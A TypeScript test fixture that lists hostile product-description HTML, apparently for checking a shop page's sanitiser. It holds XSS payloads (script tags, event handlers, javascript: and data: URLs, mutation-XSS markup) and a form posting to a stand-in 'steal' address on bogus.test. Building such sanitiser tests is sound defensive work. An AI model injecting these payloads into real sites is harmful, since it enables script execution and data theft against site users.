/**
 * Product descriptions written to attack the page that shows them. Every script here, if it ever
 * ran, would raise `window.pwned` or log "pwned"; every address on the host `bogus.test` would, if
 * anything loaded or followed it, show up as a request to a host that is not the shop's. Each text
 * starts with a marker paragraph, so a journey can tell that the description was drawn.
 */
export interface HostileDescription {
  readonly name: string;
  readonly html: string;
}

const RUN = 'window.pwned=(window.pwned||0)+1;console.log(&quot;pwned&quot;)';

export const HOSTILE_DESCRIPTIONS: readonly HostileDescription[] = [
  {
    name: 'script elements, inline and fetched',
    html: `<script>window.pwned=1;console.log("pwned")</script><script src="http://script.bogus.test/x.js"></script>`,
  },
  {
    name: 'pictures with error handlers and script addresses',
    html: `<img src=x onerror="${RUN}"><img src="javascript:${RUN}" alt="js picture"><img src="data:image/svg+xml,<svg onload='${RUN}'/>" onload="${RUN}">`,
  },
  {
    name: 'javascript: links, plain and disguised',
    html: `<a href="javascript:${RUN}">js link</a> <a href=" JaVaScRiPt:${RUN}">spaced link</a> <a href="jav&#x09;ascript:${RUN}">tabbed link</a>`,
  },
  {
    name: 'a data: link to a page with a script',
    html: `<a href="data:text/html,<script>opener.pwned=1</script>">data link</a> <a href="vbscript:msgbox(1)">vb link</a>`,
  },
  {
    name: 'frames, by address and inline',
    html: `<iframe src="http://frame.bogus.test/"></iframe><iframe srcdoc="<script>parent.pwned=1</script>"></iframe><frameset><frame src="http://frameset.bogus.test/"></frameset>`,
  },
  {
    name: 'a form that posts elsewhere, and a focused field',
    html: `<form action="http://form.bogus.test/steal" method="post"><input name="q" value="x" autofocus onfocus="${RUN}"><button type="submit">Send</button></form>`,
  },
  {
    name: 'plug-ins and media',
    html: `<object data="http://object.bogus.test/x"></object><embed src="http://embed.bogus.test/x"><video poster="http://video.bogus.test/p.png" src="http://video.bogus.test/v.mp4"></video>`,
  },
  {
    name: 'SVG and MathML',
    html: `<svg onload="${RUN}"><image href="http://svg.bogus.test/x.png"/><script>window.pwned=1</script></svg><math><mi xlink:href="javascript:${RUN}">maths</mi></math>`,
  },
  {
    name: 'a style element that imports and loads',
    html: `<style>@import url(http://css.bogus.test/x.css); p { background: url(http://cssbg.bogus.test/x.png) }</style><p>styled elsewhere</p>`,
  },
  {
    name: 'style and background attributes',
    html: `<p style="background:url(http://bg.bogus.test/x.png)">styled here</p><table background="http://table.bogus.test/x.png"><tr><td>cell</td></tr></table>`,
  },
  {
    name: 'a refresh to another site',
    html: `<meta http-equiv="refresh" content="0;url=http://meta.bogus.test/">`,
  },
  {
    name: 'a base address, a stylesheet link and a relative picture',
    html: `<base href="http://base.bogus.test/"><link rel="stylesheet" href="http://link.bogus.test/x.css"><img src="public/uploads/products/thumbnail/3.svg" alt="relative picture">`,
  },
  {
    name: 'markup that changes meaning when parsed again',
    html: `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript><math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`,
  },
  {
    name: 'handlers on allowed elements, and a plain web link',
    html: `<details open ontoggle="${RUN}"><summary>more</summary></details><p onclick="${RUN}" onmouseover="${RUN}">tap me</p><a href="http://links.bogus.test/offer" onclick="${RUN}">plain link</a>`,
  },
];
